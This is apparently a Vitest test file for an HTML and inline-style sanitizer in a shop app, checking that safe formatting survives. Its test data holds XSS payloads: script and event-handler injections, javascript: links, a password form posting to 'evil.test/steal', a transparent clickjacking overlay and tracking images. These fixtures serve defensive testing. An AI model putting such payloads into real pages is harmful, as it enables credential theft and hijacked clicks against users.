import { describe, expect, it } from 'vitest'
import { cleanHtml, isPictureAllowed, textStyle } from './sanitize'

const OWN = location.origin

describe('server HTML', () => {
  it('keeps formatting, tables, text colours, own pictures and web links', () => {
    const html = `<h3>标题</h3><p style="color:red"><b>粗</b><em>斜</em></p><table><tbody><tr><th>型号</th><td>X1</td></tr></tbody></table><img src="${OWN}/small/static/a.png"><img src="/small/static/b.png"><a href="http://shop.test/x">官网</a>`
    const out = cleanHtml(html)
    for (const part of ['<h3>标题</h3>', 'style="color: red"', '<b>粗</b>', '<th>型号</th>', `src="${OWN}/small/static/a.png"`, 'src="/small/static/b.png"', 'href="http://shop.test/x"']) {
      expect(out).toContain(part)
    }
    expect(out).toContain('target="_blank"')
    expect(out).toContain('rel="noopener noreferrer"')
  })

  it.each([
    ['script', '<p>a</p><script>alert(1)</script>', /script|alert/],
    ['event attributes', '<img src="/a.png" onerror="alert(1)"><p onclick="x()">t</p>', /onerror|onclick/],
    ['frames and embeds', '<iframe src="https://evil.test"></iframe><object data="x"></object><embed src="y">', /iframe|object|embed/],
    ['javascript: links', '<a href="javascript:alert(1)">x</a><a href=" JavaScript:alert(2)">y</a>', /javascript|href/i],
    ['pictures that are not http(s)', '<img src="data:image/svg+xml;base64,AAAA"><img src="blob:x">', /<img/],
    ['style sheets', '<style>body{display:none}</style><p>t</p>', /style|display/],
    // an injected password box posted what was typed to another site
    ['forms and their fields', '<form action="https://evil.test/steal"><input type="password" name="p"><button formaction="https://evil.test">登录</button><textarea></textarea><select><option>1</option></select></form>', /form|input|button|textarea|select|evil/],
    // a fixed, transparent full-screen link over the page took the taps meant for the app
    ['positioning and layering styles', '<a href="https://evil.test" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;opacity:0">x</a>', /position|z-index|opacity|width|height/],
    ['the app\'s own classes and ids', '<div class="van-overlay" id="app">x</div>', /class|id=/],
    ['pictures from other hosts', '<img src="https://evil.test/track.gif"><img src="//evil.test/b.png">', /<img|evil/],
    ['media and svg', '<video src="https://evil.test/v.mp4"></video><svg><a href="https://evil.test"><text>x</text></a></svg>', /video|svg|evil/],
  ])('removes %s', (_name, html, bad) => {
    expect(cleanHtml(html)).not.toMatch(bad)
  })

  it('answers "" for empty or non-text descriptions', () => {
    expect([undefined, null, '', '   ', 5].map(cleanHtml)).toEqual(['', '', '', '', ''])
  })
})

describe('inline styles', () => {
  it.each([
    ['color:#e84928', 'color: #e84928'],
    ['font-weight: bold; text-align:center', 'font-weight: bold; text-align: center'],
    ['color: rgb(1, 2, 3) !important', 'color: rgb(1, 2, 3)'],
    ['background-color:red;position:absolute;top:0', 'background-color: red'],
    ['background-color: url(https://evil.test/x.png)', ''],
    ['color: var(--x)', ''],
    ['transform: scale(20); display:block; float:left', ''],
    ['font-size: 9999px; line-height: 900px', ''],
    ['color', ''],
  ])('%s → "%s"', (style, kept) => {
    expect(textStyle(style)).toBe(kept)
  })
})

describe('picture hosts', () => {
  it.each([
    [`${OWN}/small/static/a.png`, [], true],
    ['/small/static/a.png', [], true],
    ['https://pic.example.com/a.png', ['https://pic.example.com'], true],
    ['https://pic.example.com/a.png', [], false],
    ['https://pic.example.com.evil.test/a.png', ['https://pic.example.com'], false],
    ['http://pic.example.com/a.png', ['https://pic.example.com'], false],
    ['data:image/png;base64,AAAA', [], false],
  ])('%s on hosts %j: %s', (src, hosts, ok) => {
    expect(isPictureAllowed(src, hosts)).toBe(ok)
  })
})
